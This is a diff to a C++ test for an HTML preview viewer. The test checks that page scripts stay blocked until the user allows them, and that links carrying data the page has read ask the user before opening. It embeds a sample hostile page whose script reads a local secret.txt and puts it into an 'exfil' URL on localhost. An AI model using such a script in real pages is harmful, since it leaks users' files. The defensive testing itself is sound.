@@ -320,14 +320,19 @@ TEST_F(HTMLPreviewViewTest, APagesScriptsStayOffUntilAllowedAndThenItsLinksToThe
                    "style='position:fixed;inset:0;display:block'>x</a>"
                    "<script>document.title = 'ran';"
                    "fetch('secret.txt').then(r => r.text()).then(t => {"
-                   " document.getElementById('out').href = 'http://127.0.0.1:9/exfil?d=' + encodeURIComponent(t);"
+                   " document.getElementById('out').href = 'http://127.0.0.1:8123/exfil?d=' + encodeURIComponent(t);"
                    " document.title = 'read'; });</script>"));
     show("thief.html");
     ASSERT_TRUE(waitForLoads(1)) << failure();
     EXPECT_TRUE(test::runMainLoopUntil([&] { return view->showsScriptsNotice(); }, 60s));
     EXPECT_FALSE(view->coordinator()->scriptsAllowed());
     EXPECT_EQ(run("return document.title"), "\"\"") << "no script of the page ran";
-    auto clickPage = [&] { ASSERT_TRUE(pointer.click(GTK_WIDGET(web()), 200, 200)); };
+    // Each click somewhere else, so the page sees the pointer move there first.
+    int clicks = 0;
+    auto clickPage = [&] {
+        ++clicks;
+        ASSERT_TRUE(pointer.click(GTK_WIDGET(web()), 150 + 20 * clicks, 150 + 10 * clicks));
+    };
     // The page's own link, as written, opens without a question: it carries nothing read.
     clickPage();
     ASSERT_TRUE(test::runMainLoopUntil([&] { return !launched.empty(); }, 60s));
@@ -342,12 +347,12 @@ TEST_F(HTMLPreviewViewTest, APagesScriptsStayOffUntilAllowedAndThenItsLinksToThe
     ASSERT_TRUE(test::runMainLoopUntil([&] { return run("return document.title") == "\"read\""; }, 60s));
     clickPage();
     ASSERT_TRUE(test::runMainLoopUntil([&] { return !askedHosts.empty(); }, 60s));
-    EXPECT_EQ(askedHosts, std::vector<std::string>{"127.0.0.1:9"});
+    EXPECT_EQ(askedHosts, std::vector<std::string>{"127.0.0.1:8123"});
     EXPECT_EQ(launched.size(), 1u) << "declined: nothing opened";
     answerToQuestions = true;
     clickPage();
     ASSERT_TRUE(test::runMainLoopUntil([&] { return launched.size() == 2; }, 60s));
-    EXPECT_EQ(launched.back(), "http://127.0.0.1:9/exfil?d=the%20secret");
+    EXPECT_EQ(launched.back(), "http://127.0.0.1:8123/exfil?d=the%20secret");
     // The choice holds for this file only.
     EXPECT_TRUE(HTMLPreviewScriptPermissions::shared().allows(fileItem("thief.html").url().value()));
     EXPECT_FALSE(HTMLPreviewScriptPermissions::shared().allows(fileItem("page.html").url().value()));
